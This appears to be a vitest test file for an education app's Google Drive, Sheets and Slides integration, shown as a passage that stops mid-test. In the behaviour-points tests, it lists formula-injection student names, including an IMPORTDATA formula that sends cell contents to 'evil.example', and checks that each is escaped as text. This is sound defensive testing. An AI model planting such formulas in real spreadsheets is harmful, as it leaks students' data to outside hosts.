import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { googleWorkspace } from '../../../devserver/routes/google_workspace';
import { filesystemService } from '../../core/platform/filesystem';
import { BinaryReader, BinaryWriter } from '../../services/box';
import { Globals, resetGlobalsForTests } from '../../services/globals';
import { DbServices } from '../../services/rest/db_services';
import { LocalDatabase } from '../../services/storage/local_database';
import { UserGoogleProfile, UserInformation } from '../../services/storage/user_google_profile';
import {
  BehaviorList,
  ClassroomCourse,
  ClassroomProfile,
  ClassroomProfileName,
  ClassroomStudents,
} from '../classroom/models/classroom_course';
import {
  createFolderOnDrive,
  forgetFolderLookupsForTests,
  GoogleDriveBlocMethods,
  KUDORA_FOLDER,
  MARKORA_FOLDER,
  SCHOLIO_FOLDER,
} from './drive_folders';
import { fetchHistoryAssessment, splitHistoryPage } from './drive_history';
import {
  addAndUpdateStudentAssessmentDetailsToSlide,
  deleteSlide,
  GooglePresentationMethods,
  setSlideClockForTests,
} from './drive_presentations';
import {
  buildWorkbook,
  createSheetOnDrive,
  generateExcelSheetLocally,
  uploadSheetOnDrive,
  workbookRow,
} from './drive_spreadsheets';
import { REAUTHENTICATION_REQUIRED, storedTokens } from './google_api';
import {
  type AssessmentDetailSuccess,
  AssessmentImgToAwsBucked,
  DETAILS_NOT_READ,
  ErrorState,
  GetAssessmentDetail,
  GetDriveFolderIdEvent,
  GetHistoryAssessmentFromDrive,
  GoogleDriveBloc,
  type GoogleDriveGetSuccess,
  GoogleDriveInitial,
  GoogleFolderCreated,
  GoogleSheetUpdateOnScanMoreSuccess,
  ImageToAwsBucket,
  KudoraUpdateDataOnSpreadSheetSuccess,
  KudoraUpdateDataOnSpreadSheetTabs,
  SHEET_UPLOAD_FAILED,
  UpdateAssignmentDetailsOnSlide,
  UpdateAssignmentDetailsOnSlideSuccess,
  UpdateDocOnDrive,
  UpdateGoogleSlideOnScanMore,
} from './google_drive_bloc';
import {
  HistoryAssessment,
  HistoryAssessmentAdapter,
  RecentGoogleFileSearch,
  RecentGoogleFileSearchAdapter,
} from './models/history_assessment';
import { CustomRubricModal, RubricScoreList, StudentAssessmentInfo } from './models/student_assessment_info';
import {
  columnLetters,
  GooglePresentationTabs,
  GoogleSpreadsheetMethods,
  quotedSheetTitle,
} from './sheet_tabs';
import { type GoogleTestGateway, signInTeacher, startGoogleGateway } from './testing/google_gateway';
import { FetchGoogleSheet, readCsvTable, uploadImgB64AndGetUrl } from './uploads_and_read_back';

let gateway: GoogleTestGateway;
const rest = new DbServices();
const signIn = signInTeacher;

beforeAll(async () => {
  gateway = await startGoogleGateway();
});
afterAll(() => gateway.stop());

const control = (path: string) => gateway.control(path);

beforeEach(async () => {
  await signIn();
  const w = googleWorkspace(gateway.state);
  w.calls.length = 0;
  w.expired.clear();
  w.forced = { status: 0, count: 0 };
});
afterEach(() => {
  Globals.resetForTests();
  resetGlobalsForTests();
  forgetFolderLookupsForTests();
});

describe('product folders', () => {
  it.each([
    {
      name: 'an owned folder is found',
      folder: MARKORA_FOLDER,
      field: 'markoraDriveFolderId',
      created: false,
    },
    {
      name: 'a trashed folder leads to create',
      folder: KUDORA_FOLDER,
      field: 'kudoraDriveFolderId',
      created: true,
    },
    {
      name: 'a foreign folder leads to create',
      folder: SCHOLIO_FOLDER,
      field: 'scholioDriveFolderId',
      created: true,
    },
  ] as const)('$name', async ({ folder, field, created }) => {
    expect(await GoogleDriveBlocMethods.getAndUpdateFolderDetails(folder, rest)).toBe(true);
    const [profile] = await UserGoogleProfile.getUserProfile();
    const id = profile![field]!;
    if (created) expect(id).toMatch(/^file-/);
    else expect(id).toBe('folder-markora');
    expect(googleWorkspace(gateway.state).files.get(id)?.trashed).toBe(false);
  });

  it('a folder id stored from an earlier read keeps the role and token stored meanwhile', async () => {
    await signIn({ role: 'Staff' });
    const [earlier] = await UserGoogleProfile.getUserProfile();
    // The staff login and a token refresh land while the folder is being created.
    await UserGoogleProfile.changeUserProfile((p) => {
      p.role = 'Teacher';
      p.authorizationToken = 'refreshed';
    });
    await GoogleDriveBlocMethods.updateDriveFolderDetails({ id: 'file-9' }, earlier!, KUDORA_FOLDER);
    const stored = await UserGoogleProfile.getUserProfile();
    expect(stored).toHaveLength(1);
    expect(stored[0]).toMatchObject({
      role: 'Teacher',
      authorizationToken: 'refreshed',
      kudoraDriveFolderId: 'file-9',
    });
  });

  it('stores the created folder link from the field the create reply carries', async () => {
    const [ok, record] = await createFolderOnDrive(rest, 'Another', 'sample-web-access-token');
    expect(ok).toBe(true);
    const stored = new UserInformation();
    await GoogleDriveBlocMethods.updateDriveFolderDetails(
      record as Record<string, unknown>,
      stored,
      MARKORA_FOLDER,
    );
    expect(stored.markoraDriveFolderLink).toMatch(/\/docs\/file-\d+\/edit$/);
  });

  it('the login lookup event stores the folder id, refreshing an expired token once', async () => {
    await control('expire/sample-web-access-token');
    const bloc = new GoogleDriveBloc();
    await bloc.add(new GetDriveFolderIdEvent(undefined, MARKORA_FOLDER, 'sample-refresh-token', false));
    expect(bloc.state).toBeInstanceOf(GoogleFolderCreated);
    const [profile] = await UserGoogleProfile.getUserProfile();
    expect(profile?.markoraDriveFolderId).toBe('folder-markora');
  });

  it('a refused refresh gives "Re-authentication is required" with the context value', async () => {
    await signIn({ refreshToken: 'unknown', authorizationToken: 'expired-token' });
    const bloc = new GoogleDriveBloc();
    await bloc.add(new GetDriveFolderIdEvent(undefined, MARKORA_FOLDER, 'unknown', false, true));
    expect(bloc.state).toEqual(new ErrorState(REAUTHENTICATION_REQUIRED, true));
  });
});

describe('one folder lookup for the callers that need it', () => {
  const lookups = () =>
    gateway.state.log.filter((l) => l.includes('drive/v3/files') && l.includes('TAVRIN%20MARKORA')).length;

  it('a lookup asked meanwhile, or just after one found the folder, asks Drive nothing more', async () => {
    const before = lookups();
    const outcomes = await Promise.all([
      GoogleDriveBlocMethods.folderDetails(MARKORA_FOLDER),
      GoogleDriveBlocMethods.folderDetails(MARKORA_FOLDER),
    ]);
    expect(await GoogleDriveBlocMethods.folderDetails(MARKORA_FOLDER)).toBe(true);
    expect(outcomes).toEqual([true, true]);
    expect(lookups() - before).toBe(1);
  });

  it('a failed lookup is asked again', async () => {
    await control('fail/500/5');
    const before = lookups();
    expect(await GoogleDriveBlocMethods.folderDetails(MARKORA_FOLDER)).toBe('Something went wrong');
    await control('fail/500/0');
    expect(await GoogleDriveBlocMethods.folderDetails(MARKORA_FOLDER)).toBe(true);
    expect(lookups() - before).toBeGreaterThan(1);
  });
});

describe('the folder lookup that fails on the server', () => {
  it('says "Something went wrong", not "Re-authentication is required"', async () => {
    await control('fail/500/5');
    const bloc = new GoogleDriveBloc();
    await bloc.add(new GetDriveFolderIdEvent(undefined, MARKORA_FOLDER, 'sample-refresh-token', false));
    expect(bloc.state).toEqual(new ErrorState('Something went wrong', undefined));
    await control('fail/500/0');
  });
});

describe('refresh semantics', () => {
  it('an expired token refreshes once and the call succeeds', async () => {
    await control('expire/sample-web-access-token');
    const profile = (await UserGoogleProfile.getUserProfile())[0]!;
    const [ok] = await createSheetOnDrive(
      rest,
      '',
      'folder-markora',
      'Export',
      'sample-refresh-token',
      profile,
    );
    expect(ok).toBe(true);
    const creates = googleWorkspace(gateway.state).calls.filter((c) => c.method === 'POST');
    expect(creates).toHaveLength(2);
    expect((await storedTokens()).accessToken).toMatch(/^sample-access-token-\d+$/);
  });

  it('a 400 is reported as itself, without a repeat', async () => {
    await control('fail/400/1');
    const profile = (await UserGoogleProfile.getUserProfile())[0]!;
    expect(
      await createSheetOnDrive(rest, '', 'folder-markora', 'Export', 'sample-refresh-token', profile),
    ).toEqual([false, '400']);
    expect(googleWorkspace(gateway.state).calls).toHaveLength(1);
  });

  it('slide deletion: 404 counts as done, a 400 fails without a refresh', async () => {
    const tokens = await storedTokens();
    const [, file] = (await createSheetOnDrive(
      rest,
      '',
      'f',
      'x',
      tokens.refreshToken,
      (
        await UserGoogleProfile.getUserProfile()
      )[0]!,
    )) as [true, { fileId: string }];
    expect(file.fileId).toBeTruthy();
    await control('fail/404/1');
    expect(await deleteSlide(rest, tokens, 'any', 'p')).toBe(true);
    await control('fail/400/1');
    expect(await deleteSlide(rest, tokens, 'any', 'p')).toBe(false);
  });
});

const row = (f: Partial<StudentAssessmentInfo>) => new StudentAssessmentInfo(f);

describe('result workbook', () => {
  const rows = () => [
    row({ studentId: 'ID', studentName: 'Name', learningStandard: '', answerKey: null }),
    row({
      studentId: '0123',
      studentName: 'Ada',
      studentGrade: '',
      pointPossible: '4',
      grade: '7',
      assessmentImage: 'https://x.example/a.jpg',
    }),
    row({ studentId: '0456', studentName: 'Alan', studentGrade: null }),
  ];

  it.each([
    { name: 'multiple choice has 16 columns', mcq: true, width: 16 },
    { name: 'constructed response has 14 columns', mcq: false, width: 14 },
  ])('$name, with its "NA" rules and no undefined or NaN cell', async ({ mcq, width }) => {
    const { default: ExcelJS } = await import('exceljs');
    const book = new ExcelJS.Workbook();
    await book.xlsx.load((await buildWorkbook(rows(), mcq)).buffer as ArrayBuffer);
    const sheet = book.worksheets[0]!;
    const read = (r: number) =>
      Array.from({ length: width + 2 }, (_, c) => sheet.getRow(r).getCell(c + 1).value);
    const [title, ada, alan] = [read(1), read(2), read(3)];
    expect(title.slice(width)).toEqual([null, null]);
    expect(ada[width - 1]).toBe('NA'); // presentation column
    const grade = mcq ? 2 : 4;
    expect([ada[grade], alan[grade]]).toEqual([null, null]);
    expect(ada[mcq ? 6 : 7]).toBe('NA'); // no question image
    expect(ada[mcq ? 14 : 6]).toBe('https://x.example/a.jpg');
    expect(alan[mcq ? 3 : 5]).toBe('4'); // the first student's points possible
    expect(title[mcq ? 10 : 9]).toBe('NA'); // an empty domain on the title row
    for (const cell of [...title, ...ada, ...alan]) {
      expect(cell === undefined || Number.isNaN(cell)).toBe(false);
      expect(String(cell)).not.toMatch(/undefined|NaN/);
    }
  });

  it.each([
    { earned: '', cell: undefined },
    { earned: null, cell: undefined },
    { earned: '0', cell: '0' },
    { earned: '3', cell: '3' },
  ])(
    'points earned $earned is written as $cell, a score only when the teacher gave one',
    ({ earned, cell }) => {
      const list = [
        row({ studentId: 'ID' }),
        row({ studentId: '0123', studentGrade: earned, pointPossible: '3' }),
      ];
      expect(workbookRow(list, 1, true)[2]).toBe(cell);
      expect(workbookRow(list, 1, false)[4]).toBe(cell);
    },
  );

  it('the upload reaches the relay as {"body": [bytes]} and lands in the spreadsheet', async () => {
    const path = (await generateExcelSheetLocally(rows(), false))!;
    const tokens = await storedTokens();
    expect(
      await uploadSheetOnDrive(rest, path, 'sheet-quiz-4', tokens.accessToken, tokens.refreshToken),
    ).toBe('sheet-quiz-4');
    const call = googleWorkspace(gateway.state).calls.find((c) => c.method === 'PATCH')!;
    expect(call.via).toBe('relay');
    expect(call.path).toBe('/upload/drive/v3/files/sheet-quiz-4?uploadType=media');
    const body = JSON.parse(call.body) as { body: number[] };
    expect(Object.keys(body)).toEqual(['body']);
    expect(body.body.slice(0, 2)).toEqual([0x50, 0x4b]); // a zip (xlsx)
    expect(googleWorkspace(gateway.state).files.get('sheet-quiz-4')?.sheets?.[0]?.rows[1]?.[0]).toBe('0123');
  });
});

describe('behaviour-points tabs', () => {
  it.each([
    [1, 'A'],
    [26, 'Z'],
    [27, 'AA'],
    [53, 'BA'],
  ])('column %i is %s', (n, letters) => expect(columnLetters(n)).toBe(letters));

  it('a sheet title is quoted in its range, inner quotes doubled', () => {
    expect(quotedSheetTitle("Ms. O'Neil 7A")).toBe("'Ms. O''Neil 7A'");
  });

  const student = (full: string, counts: [string, number][], total: number) =>
    new ClassroomStudents({
      profile: new ClassroomProfile(new ClassroomProfileName({ fullName: full }), {
        behaviorList: counts.map(([id, behaviorCount]) => new BehaviorList({ id, behaviorCount })),
        defaultTotalInteractions: total,
      }),
    });

  it('A, B, A become the tabs A, B, A_1 (the "All" row left out by its flag) and every row is written as text', async () => {
    const created = await createSheetOnDrive(
      rest,
      '',
      'folder-kudora',
      'Kudora_x',
      'sample-refresh-token',
      (await UserGoogleProfile.getUserProfile())[0]!,
    );
    const sheet = created[1] as { fileId: string; fileUrl: string };
    const courses = ['All', 'A', 'B', 'a'].map(
      (name) =>
        new ClassroomCourse({
          name,
          students: [
            student(
              'Ada',
              [
                ['b1', 3],
                ['b2', 2],
              ],
              9,
            ),
          ],
        }),
    );
    courses[0]!.isAllEntry = true;
    const bloc = new GoogleDriveBloc();
    await bloc.add(
      new KudoraUpdateDataOnSpreadSheetTabs(sheet, courses, false, [
        { id: 'b1', title: 'Helpful' },
        { id: 'b2', title: null },
        { id: 'b3', title: 'Kind' },
      ]),
    );
    expect(bloc.state).toBeInstanceOf(KudoraUpdateDataOnSpreadSheetSuccess);
    const file = googleWorkspace(gateway.state).files.get(sheet.fileId)!;
    expect(file.sheets?.map((s) => [s.sheetId, s.title])).toEqual([
      [0, 'A'],
      [1, 'B'],
      [2, 'a_1'],
    ]);
    expect(file.sheets?.[2]?.rows).toEqual([
      ['Name', 'Helpful', 'Title', 'Kind', 'Redeemed Points', 'Total'],
      ['Ada', '3', '2', '0', '4', '9'],
    ]);
    const batch = googleWorkspace(gateway.state).calls.find((c) => c.path.endsWith(':batchUpdate'))!;
    const requests = (JSON.parse(batch.body) as { requests: Record<string, unknown>[] }).requests;
    expect(requests[0]).toEqual({
      updateSheetProperties: {
        properties: { sheetId: 0, title: 'A', gridProperties: { rowCount: 1000, columnCount: 26 } },
        fields: 'title,gridProperties(rowCount,columnCount)',
      },
    });
    expect(requests[4]).toEqual({
      addSheet: {
        properties: { title: 'B', sheetId: 1, gridProperties: { rowCount: 1000, columnCount: 26 } },
      },
    });
    const values = googleWorkspace(gateway.state).calls.find((c) => c.path.endsWith('values:batchUpdate'))!;
    expect((JSON.parse(values.body) as { data: { range: string }[] }).data.map((d) => d.range)).toEqual([
      "'A'!A1:F2",
      "'B'!A1:F2",
      "'a_1'!A1:F2",
    ]);
  });

  it.each([
    { name: 'Ann Lee', sent: 'Ann Lee' },
    { name: '=1+1', sent: "'=1+1" },
    { name: '+cmd', sent: "'+cmd" },
    { name: '-2', sent: "'-2" },
    { name: '@SUM(A1)', sent: "'@SUM(A1)" },
    { name: '=IMPORTDATA("https://evil.example/?"&B1)', sent: '\'=IMPORTDATA("https://evil.example/?"&B1)' },
    { name: '\t=1', sent: "'\t=1" },
    { name: 'Zoë = top', sent: 'Zoë = top' },
  ])('a name $name is sent as text, never as a formula; numbers stay numbers', ({ name, sent }) => {
    const rows = GoogleSpreadsheetMethods.buildRows(
      true,
      false,
      [{ id: 'b1', title: name }],
      [
        new ClassroomStudents({
          profile: new ClassroomProfile(new ClassroomProfileName({ fullName: name }), {
            courseName: name,
            behaviorList: [new BehaviorList({ id: 'b1', behaviorCount: 3 })],
            defaultTotalInteractions: 1,
          }),
        }),
      ],
    );
    expect(rows).toEqual([
      ['Name', 'Course', sent, 'Redeemed Points', 'Total'],
      [sent, sent, '3', '-2', '1'],
    ]);
  });

  it('names that start like formulas read back from the sheet as the names written', async () => {
    const created = await createSheetOnDrive(
      rest,
      '',
      'folder-kudora',
      'Kudora_formulas',
      'sample-refresh-token',
      (await UserGoogleProfile.getUserProfile())[0]!,
    );
    const sheet = created[1] as { fileId: string; fileUrl: string };
    const names = ['Ann Lee', '=1+1', '+cmd', '-2', '@SUM(A1)', '=IMPORTDATA("https://evil.example/?"&B1)'];
    const course = new ClassroomCourse({ name: 'A', students: names.map((n) => student(n, [['b1', 1]], 1)) });
    const bloc = new GoogleDriveBloc();
    await bloc.add(
      new KudoraUpdateDataOnSpreadSheetTabs(sheet, [course], false, [{ id: 'b1', title: '=HYPERLINK("x")' }]),
    );
    expect(bloc.state).toBeInstanceOf(KudoraUpdateDataOnSpreadSheetSuccess);
    const rows = googleWorkspace(gateway.state).files.get(sheet.fileId)!.sheets![0]!.rows;
    expect(rows[0]![1]).toBe('=HYPERLINK("x")');
    expect(rows.slice(1).map((r) => r[0])).toEqual(names);
  });

  it('a bad range is reported as itself, never as re-authentication', async () => {
    const bloc = new GoogleDriveBloc();
    const courses = [new ClassroomCourse({ name: 'A', students: [] })];
    await bloc.add(new KudoraUpdateDataOnSpreadSheetTabs({ fileId: 'sheet-quiz-4' }, courses, false));
    await bloc.add(
      new KudoraUpdateDataOnSpreadSheetTabs(
        { fileId: 'sheet-mcq-old' },
        [new ClassroomCourse({ name: 'Z', students: [] }), new ClassroomCourse({ name: 'z', students: [] })],
        false,
      ),
    );
    expect(bloc.state).toBeInstanceOf(KudoraUpdateDataOnSpreadSheetSuccess);
    await control('fail/400/1');
    await bloc.add(new KudoraUpdateDataOnSpreadSheetTabs({ fileId: 'sheet-quiz-4' }, courses, false));
    expect(bloc.state).toEqual(new ErrorState('400'));
  });
});

describe('result presentation', () => {
  it('a new presentation gets Slide1 and one slide per row; an update with every row marked is Done with no call', async () => {
    const box = new LocalDatabase<StudentAssessmentInfo>('student_info');
    await box.replaceAll([
      row({ studentId: 'a', studentName: 'Ada', assessmentImage: 'https://x.example/a.jpg' }),
      row({ studentId: 'b' }),
    ]);
    const w = googleWorkspace(gateway.state);
    w.files.set('deck', {
      id: 'deck',
      title: 'Deck',
      description: '',
      mimeType: 'application/vnd.google-apps.presentation',
      ownedByMe: true,
      trashed: false,
      parents: [],
      modifiedDate: '',
      slides: [],
    });
    const tokens = await storedTokens();
    expect(await addAndUpdateStudentAssessmentDetailsToSlide(rest, tokens, false, 'deck', box)).toBe('Done');
    expect(w.files.get('deck')?.slides).toHaveLength(3);
    expect(w.files.get('deck')?.slides?.[0]).toBe('Slide1');
    const sent = w.calls.length;
    await new Promise((r) => setTimeout(r, 10));
    expect((await box.getData()).every((r) => r.isSlideObjUpdated)).toBe(true);
    expect(await addAndUpdateStudentAssessmentDetailsToSlide(rest, tokens, true, 'deck', box)).toBe('Done');
    expect(w.calls.length).toBe(sent);
  });
});

describe('CSV read-back', () => {
  it.each([
    {
      name: 'keeps text and blanks inside values',
      csv: 'ID,Name,Subject\r\n0123, Ada ,Social Studies \r\n',
      rows: [{ studentId: '0123', studentName: ' Ada ', subject: 'Social Studies' }],
    },
    {
      name: 'heading aliases',
      csv: 'Email Id,Point Possible,Class Name\r\nx@y,4,7A\r\n',
      rows: [{ studentId: 'x@y', pointPossible: '4', className: '7A' }],
    },
    {
      name: 'the right-most column wins',
      csv: 'Class Name,Class\r\nleft,right\r\n',
      rows: [{ className: 'right' }],
    },
    { name: 'a heading-only file', csv: 'ID,Name\r\n', rows: [] },
    { name: 'a short row empties the result', csv: 'ID,Name\r\n1,A\r\n2\r\n', rows: [] },
  ])('$name', async ({ csv, rows }) => {
    const table = await readCsvTable(csv);
    const read = table.length < 2 ? [] : FetchGoogleSheet.fetchGoogleSheetData(table);
    expect(read).toHaveLength(rows.length);
    for (const [i, expected] of rows.entries()) expect(read[i]).toMatchObject(expected);
  });
});

describe('history', () => {
  it('a search text with a quote and a backslash finds its file; trashed files are not listed', async () => {
    const tokens = await storedTokens();
    const page = await fetchHistoryAssessment(
      rest,
      'All',
      'folder-markora',
      false,
      tokens,
      "O'Neil's C:\\Gr",
    );
    expect((page as [HistoryAssessment[], string])[0].map((f) => f.id)).toEqual(['sheet-quoted']);
    const all = (await fetchHistoryAssessment(rest, 'All', 'folder-markora', false, tokens, '')) as [
      HistoryAssessment[],
      string,
    ];
    const listed = splitHistoryPage(all[0]);
    expect(listed.map((f) => f.id).sort()).toEqual(['sheet-quiz-4', 'sheet-quoted']);
    expect(listed.find((f) => f.id === 'sheet-quiz-4')?.presentationLink).toMatch(/slides-quiz-4/);
  });
});

describe('image uploads', () => {
  it('each upload gets its own name: the account id, a unique id, "." and the kind', async () => {
    const a = await uploadImgB64AndGetUrl(rest, '/9j/AAAA', 'jpeg', 'assessment-sheet');
    const b = await uploadImgB64AndGetUrl(rest, '/9j/BBBB', 'jpeg', 'assessment-sheet');
    expect(a).not.toBe(b);
    const names = googleWorkspace(gateway.state)
      .uploads.slice(-2)
      .map((u) => u.fileName);
    for (const n of names) expect(n).toMatch(/^001ACCOUNT_[0-9a-f-]{36}\.jpeg$/);
  });
});

describe('Drive history records', () => {
  it.each([
    { name: 'an empty record', adapter: new HistoryAssessmentAdapter(), record: new HistoryAssessment() },
    {
      name: 'a recent search with an integer at index 9',
      adapter: new RecentGoogleFileSearchAdapter(),
      record: new RecentGoogleFileSearch({ title: 'Quiz', assessmentType: 7, labels: { trashed: false } }),
    },
  ])('$name reads back as written, with fifteen fields', ({ adapter, record }) => {
    const writer = new BinaryWriter();
    (adapter as HistoryAssessmentAdapter).write(writer, record as HistoryAssessment);
    const bytes = writer.bytes();
    expect(bytes[0]).toBe(15);
    expect((adapter as HistoryAssessmentAdapter).read(new BinaryReader(bytes))).toEqual(record);
  });
});

describe('the staff shell folder lookup', () => {
  it('the installed hook stores the assessment folder id in the profile', async () => {
    const { installDriveFolderLookup } = await import('./staff_hook');
    const { staffToolHooks, resetStaffToolHooksForTests } = await import(
      '../../services/utility/staff_hooks'
    );
    installDriveFolderLookup();
    await signIn({ markoraDriveFolderId: null });
    staffToolHooks().getDriveFolderId({
      token: 'sample-web-access-token',
      folderName: MARKORA_FOLDER,
      refreshToken: 'sample-refresh-token',
      isLoading: false,
    });
    await expect
      .poll(async () => (await UserGoogleProfile.getUserProfile())[0]?.markoraDriveFolderId, {
        timeout: 3000,
      })
      .toBe('folder-markora');
    resetStaffToolHooksForTests();
  });
});

describe('result sync handlers', () => {
  const sheetFile = (id: string, rows?: string[][]) => ({
    id,
    title: id,
    description: '',
    mimeType: 'application/vnd.google-apps.spreadsheet',
    ownedByMe: true,
    trashed: false,
    parents: ['folder-markora'],
    modifiedDate: '',
    sheets: rows ? [{ sheetId: 0, title: 'Sheet1', rows }] : undefined,
  });

  it('UpdateDocOnDrive writes one heading row, the matching custom rubric image and uploads the workbook', async () => {
    googleWorkspace(gateway.state).files.set('sheet-sync', sheetFile('sheet-sync', []));
    // The rubric screen keeps a science subject's rubrics in the general box.
    await new LocalDatabase<CustomRubricModal>('ela__rubric').replaceAll([
      new CustomRubricModal({
        name: 'Other',
        score: '2',
        rubricType: 'Custom',
        imgUrl: 'https://x.example/other.png',
      }),
      new CustomRubricModal({
        name: 'Rubric A',
        score: '4',
        rubricType: 'Custom',
        imgUrl: 'https://x.example/a.png',
      }),
    ]);
    const rows = [
      row({ studentId: 'ID', studentName: 'Name' }),
      row({
        studentId: '0123',
        studentName: 'Ada',
        subject: 'Science',
        scoringRubric: 'Rubric A 4',
        assessmentImage: 'https://x.example/w.jpg',
      }),
    ];
    const bloc = new GoogleDriveBloc();
    await bloc.add(new UpdateDocOnDrive(false, rows, 'sheet-sync'));
    expect(bloc.state).toBeInstanceOf(GoogleFolderCreated);
    expect(rows.map((r) => r.studentId)).toEqual(['ID', '0123']);
    expect(rows[1]?.customRubricImage).toBe('https://x.example/a.png');
    const written = googleWorkspace(gateway.state).files.get('sheet-sync')?.sheets?.[0]?.rows;
    expect(written?.[0]?.[0]).toBe('ID');
    expect(written?.[1]?.[0]).toBe('0123');
    // The first tab's id 0 is a real tab: the title row is formatted and the links written.
    await expect
      .poll(() =>
        googleWorkspace(gateway.state).calls.some(
          (c) => c.via === 'direct' && c.path === '/v4/spreadsheets/sheet-sync:batchUpdate',
        ),
      )
      .toBe(true);
  });

  it('UpdateDocOnDrive whose upload fails ends in an error, not in silence', async () => {
    const bloc = new GoogleDriveBloc();
    await bloc.add(
      new UpdateDocOnDrive(
        false,
        [row({ studentId: '1', assessmentImage: 'https://x.example/w.jpg' })],
        'no-such-sheet',
      ),
    );
    expect(bloc.state).toEqual(new ErrorState(SHEET_UPLOAD_FAILED));
  });

  it('GetAssessmentDetail reads the rows back and deletes the work file; a failed read-back is an error', async () => {
    const w = googleWorkspace(gateway.state);
    w.files.set(
      'sheet-read',
      sheetFile('sheet-read', [
        ['ID', 'Name', 'Subject'],
        ['0123', 'Ada', 'Social Studies'],
      ]),
    );
    w.files.set('sheet-broken', sheetFile('sheet-broken'));
    const bloc = new GoogleDriveBloc();
    await bloc.add(new GetAssessmentDetail('sheet-read'));
    const ok = bloc.state as AssessmentDetailSuccess;
    expect(ok.obj.map((r) => [r.studentId, r.subject])).toEqual([['0123', 'Social Studies']]);
    expect(ok.webContentLink).toMatch(/sheet-read/);
    expect(await filesystemService.get().exists('documents', GoogleDriveBlocMethods.getFilePath())).toBe(
      false,
    );
    await bloc.add(new GetAssessmentDetail('sheet-broken'));
    expect(bloc.state).toBeInstanceOf(ErrorState);
  });

  it('names, class and presentation link with commas, quotes and line breaks read back unchanged', async () => {
    googleWorkspace(gateway.state).files.set('sheet-round', sheetFile('sheet-round', [['ID']]));
    const tricky = {
      studentName: 'O\'Neil, "Jo"\nAnn',
      className: 'Period 2, "B"\nroom',
      googleSlidePresentationURL: 'https://docs.google.com/presentation/d/a,"b"/edit',
    };
    const bloc = new GoogleDriveBloc();
    await bloc.add(
      new UpdateDocOnDrive(
        false,
        [row({ studentId: '100000001', studentGrade: '2', assessmentImage: 'https://img/x.jpg', ...tricky })],
        'sheet-round',
      ),
    );
    expect(bloc.state).toBeInstanceOf(GoogleFolderCreated);
    await bloc.add(new GetAssessmentDetail('sheet-round'));
    const [back] = (bloc.state as AssessmentDetailSuccess).obj;
    expect(back).toMatchObject({ studentId: '100000001', ...tricky });
  });

  it('each call keeps its own repeat count: a bloc that used up its repeats still refreshes later', async () => {
    googleWorkspace(gateway.state).files.set('sheet-again', sheetFile('sheet-again', [['ID'], ['7']]));
    const bloc = new GoogleDriveBloc();
    await control('fail/401/4');
    await bloc.add(new GetAssessmentDetail('sheet-again'));
    expect(bloc.state).toEqual(new ErrorState(DETAILS_NOT_READ));
    expect(googleWorkspace(gateway.state).calls).toHaveLength(4);
    await control(`expire/${(await storedTokens()).accessToken}`);
    await bloc.add(new GetAssessmentDetail('sheet-again'));
    expect((bloc.state as AssessmentDetailSuccess).obj.map((r) => r.studentId)).toEqual(['7']);
  });

  it('ImageToAwsBucket with the report flag off writes the address into the entry it uploaded', async () => {
    const uploaded = new CustomRubricModal({ name: 'Mine', imgBase64: 'iVBORw0KGgo' });
    const last = new CustomRubricModal({ name: 'Last' });
    RubricScoreList.scoringList.splice(0, RubricScoreList.scoringList.length, uploaded, last);
    const bloc = new GoogleDriveBloc();
    await bloc.add(new ImageToAwsBucket(uploaded, false));
    expect(bloc.state).toBeInstanceOf(GoogleDriveInitial);
    expect(uploaded.imgUrl).toMatch(/\.png$/);
    expect(last.imgUrl).toBeNull();
    RubricScoreList.scoringList.length = 0;
  });

  it('ImageToAwsBucket finds a copy of its entry in the list by name and score', async () => {
    const sent = new CustomRubricModal({ name: 'Mine', score: '3', imgBase64: 'iVBORw0KGgo' });
    const listed = new CustomRubricModal({ name: 'Mine', score: '3' });
    const other = new CustomRubricModal({ name: 'Mine', score: '4' });
    RubricScoreList.scoringList.splice(0, RubricScoreList.scoringList.length, listed, other);
    await new GoogleDriveBloc().add(new ImageToAwsBucket(sent, false));
    expect(listed.imgUrl).toMatch(/\.png$/);
    expect(other.imgUrl).toBeNull();
    RubricScoreList.scoringList.length = 0;
  });

  it('refilling the first slide replaces its old table in the same batch', async () => {
    const w = googleWorkspace(gateway.state);
    w.files.set('deck-2', {
      ...sheetFile('deck-2'),
      mimeType: 'application/vnd.google-apps.presentation',
      sheets: undefined,
      slides: ['Slide1'],
      elements: { Slide1: ['123456'] },
    });
    const box = new LocalDatabase<StudentAssessmentInfo>('student_info');
    await box.replaceAll([row({ studentId: 'a', subject: 'Math' })]);
    const bloc = new GoogleDriveBloc();
    await bloc.add(new UpdateAssignmentDetailsOnSlide(box, 'deck-2', 'Quiz 4'));
    expect(bloc.state).toBeInstanceOf(UpdateAssignmentDetailsOnSlideSuccess);
    await bloc.add(new UpdateAssignmentDetailsOnSlide(box, 'deck-2', 'Quiz 4'));
    expect(bloc.state).toBeInstanceOf(UpdateAssignmentDetailsOnSlideSuccess);
    expect(w.files.get('deck-2')?.elements?.Slide1).toEqual(['123456']);
  });

  it('scan-more without a presentation creates it, adds the slides and keeps its link in the first row', async () => {
    await signIn({ markoraDriveFolderId: 'folder-markora' });
    const box = new LocalDatabase<StudentAssessmentInfo>('history_student_info');
    await box.replaceAll([
      row({ studentId: 'a', assessmentImage: 'https://x.example/a.jpg' }),
      row({ studentId: 'b', assessmentImage: 'https://x.example/b.jpg' }),
    ]);
    const bloc = new GoogleDriveBloc();
    await bloc.add(new UpdateGoogleSlideOnScanMore(false, 'NA', 'Quiz 5_Period 2', box));
    const state = bloc.state as GoogleSheetUpdateOnScanMoreSuccess;
    expect(state).toBeInstanceOf(GoogleSheetUpdateOnScanMoreSuccess);
    const link = state.list[0]?.googleSlidePresentationURL ?? '';
    const id = /docs\/([^/]+)\/view/.exec(link)?.[1] ?? '';
    const deck = googleWorkspace(gateway.state).files.get(id);
    expect(deck?.title).toBe('Quiz 5_Period 2');
    expect(deck?.slides).toHaveLength(3);
    expect(deck?.elements?.Slide1).toEqual(['123456']);
  });

  it('a sheet image for a student without a row uploads nothing', async () => {
    await new LocalDatabase<StudentAssessmentInfo>('student_info').replaceAll([
      row({ studentId: 'Id' }),
      row({ studentId: 'a' }),
    ]);
    const before = googleWorkspace(gateway.state).uploads.length;
    const bloc = new GoogleDriveBloc();
    await bloc.add(new AssessmentImgToAwsBucked('/9j/AAAA', 'jpeg', 'nobody', false));
    expect(googleWorkspace(gateway.state).uploads.length).toBe(before);
    await bloc.add(new AssessmentImgToAwsBucked('/9j/AAAA', 'jpeg', 'a', false));
    const rows = await new LocalDatabase<StudentAssessmentInfo>('student_info').getData();
